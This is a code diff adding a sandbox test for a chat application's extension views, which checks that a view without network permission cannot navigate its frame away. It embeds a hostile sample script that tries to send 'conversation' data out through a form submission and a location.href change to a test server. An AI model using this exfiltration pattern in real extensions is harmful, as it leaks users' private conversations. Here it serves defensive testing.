@@ -150,6 +150,49 @@ TEST_F(ExtensionView, HostileViewReachesNothingButItsChannelAndEveryAttemptIsLog
 }
 
 
+// A view with no network permission tries to carry data out in the address it loads: into its own
+// frame, and through a form sent there.
+constexpr const char* kLeavingMain = R"JS(
+export function activate(vesk) {
+  vesk.ui.openDialog({ id: 'leave', title: 'Leaving', entry: 'leave.js' });
+}
+)JS";
+
+constexpr const char* kLeavingView = R"JS(
+export async function mount({ root, vesk }) {
+  const form = document.createElement('form');
+  form.action = '__ORIGIN__/form';
+  form.method = 'get';
+  form.innerHTML = '<input name="leak" value="conversation">';
+  root.append(form);
+  form.submit();
+  location.href = '__ORIGIN__/leak?d=conversation';
+  // Had either navigation gone ahead, this document would be gone by now.
+  setTimeout(() => vesk.diagnostics.info('still here', { href: location.href }), 1000);
+}
+)JS";
+
+TEST_F(ExtensionView, AViewCannotNavigateItsFrameAway) {
+    testing::LoopbackHttpServer server;
+    server.fallback([](const testing::HttpRequestSeen&, testing::HttpReply& reply) {
+        reply.send(200, "<html>reached</html>", {{"Content-Type", "text/html"}});
+    });
+    const auto origin = fmt::format("http://127.0.0.1:{}", server.port());
+    const Json manifest = test_manifest(kId, "Viewer", "Shows a view.", Json::array({"ui.dialog"}));
+    store_installed_extension(chat(), manifest,
+                              {{"main.js", kLeavingMain},
+                               {"leave.js", replaced(kLeavingView, "__ORIGIN__", origin)}});
+    reload();
+    chat().wait_for_main_screen();
+    const Json page = evaluate("return location.href;");
+
+    const Json stayed = log_line("still here");
+    ASSERT_TRUE(stayed.is_object());
+    EXPECT_EQ(stayed["data"]["href"], "about:srcdoc");
+    EXPECT_EQ(evaluate("return location.href;"), page);
+    EXPECT_TRUE(server.requests().empty()) << server.requests().size() << " requests reached the server";
+}
+
 // A view under views/ with its own stylesheet, a lazily imported module, a packaged image and
 // text, a button that puts on the extension's theme, and a look that follows the window's theme.
 constexpr const char* kPanelMain = R"JS(
